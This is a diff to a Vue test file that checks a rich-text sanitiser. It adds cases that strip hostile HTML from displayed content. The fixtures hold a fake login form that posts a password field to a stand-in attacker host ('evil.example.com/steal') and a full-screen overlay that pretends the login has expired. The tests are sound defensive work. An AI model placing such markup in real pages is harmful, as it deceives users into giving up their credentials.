@@ -4,7 +4,9 @@
 import { mount } from '@vue/test-utils'
 import { nextTick } from 'vue'
 import RichTextView from '@/components/richTextView/richTextView.vue'
-import { fitImages } from '@/components/richTextView/richTextView'
+import { fitImages, withoutReach } from '@/components/richTextView/richTextView'
+import { sanitize } from '@/components/richTextView/sanitize'
+import { browser } from '@/platform/browser'
 import { find } from '../support'
 
 /** The view once its sanitiser (loaded when there is a body) has read the body. */
@@ -75,6 +77,63 @@ describe('richTextView on the web', () => {
     expect(find(view, '.rich-text-view').textContent).toBe('新')
     await view.setProps({ html: '' })
     expect(find(view, '.rich-text-view').innerHTML).toBe('')
+  })
+})
+
+describe('a hostile body keeps its content and loses its reach', () => {
+  /** Bodies as a course, a notice or a goods description could bring them. */
+  const COVER =
+    '<div style="position:fixed; inset:0; z-index:99999; background:#fff; color:red">登录已过期</div>'
+  const FORM =
+    '<form action="https://evil.example.com/steal" method="post"><p>请重新登录</p><input type="password" name="pwd"><button type="submit">登录</button><textarea>备注</textarea><select><option>1</option></select></form>'
+
+  it.each([
+    ['a full-screen cover', COVER, '<div style="background:#fff;color:red">登录已过期</div>'],
+    [
+      'offsets, stacking and moves (vendor prefixed too)',
+      '<p style="position:absolute;top:0;left:-5px;-webkit-transform:translateY(0);transform:none;Z-INDEX:9;font-size:14px">文</p>',
+      '<p style="font-size:14px">文</p>',
+    ],
+    [
+      'a position alone (the style attribute goes)',
+      '<span style="position:sticky">标</span>',
+      '<span>标</span>',
+    ],
+    ['a form with a password field', FORM, '<p>请重新登录</p>'],
+    ['a style sheet', '<style>.uni-page-head{display:none}</style><p>文</p>', '<p>文</p>'],
+    [
+      'a link of the app or another scheme',
+      '<a href="#/pages/index/login/login">登录</a><a href="tel:10086">电话</a>',
+      '<a>登录</a><a>电话</a>',
+    ],
+    [
+      'a link to another host (kept for the way out, no target)',
+      '<a href="https://evil.example.com/a" target="_blank">看看</a>',
+      '<a data-outside-href="https://evil.example.com/a">看看</a>',
+    ],
+    [
+      'pictures, tables and lists',
+      '<img src="https://img.example.com/a.jpg" style="width:800px"><table><tbody><tr><td>产地</td></tr></tbody></table><ul><li>甜</li></ul>',
+      '<img src="https://img.example.com/a.jpg" style="width:800px" alt=""><table><tbody><tr><td>产地</td></tr></tbody></table><ul><li>甜</li></ul>',
+    ],
+  ])('%s', (_name, html, kept) => {
+    expect(sanitize(html)).toBe(kept)
+  })
+
+  it('opens a link to another host only through the way out, when tapped', async () => {
+    const open = vi.spyOn(browser, 'openInBrowser').mockImplementation(() => {})
+    const body = await shown({
+      html: '<p>详见<a href="https://www.example.com/a">说明</a></p>',
+      unescape: false,
+    })
+    body.querySelector('p')?.dispatchEvent(new MouseEvent('click', { bubbles: true }))
+    expect(open).not.toHaveBeenCalled()
+    body.querySelector('a')?.dispatchEvent(new MouseEvent('click', { bubbles: true }))
+    expect(open).toHaveBeenCalledWith('https://www.example.com/a')
+  })
+
+  it('the mini program loses the same reach from every style attribute', () => {
+    expect(withoutReach(COVER)).toBe('<div style="background:#fff;color:red">登录已过期</div>')
   })
 })
 
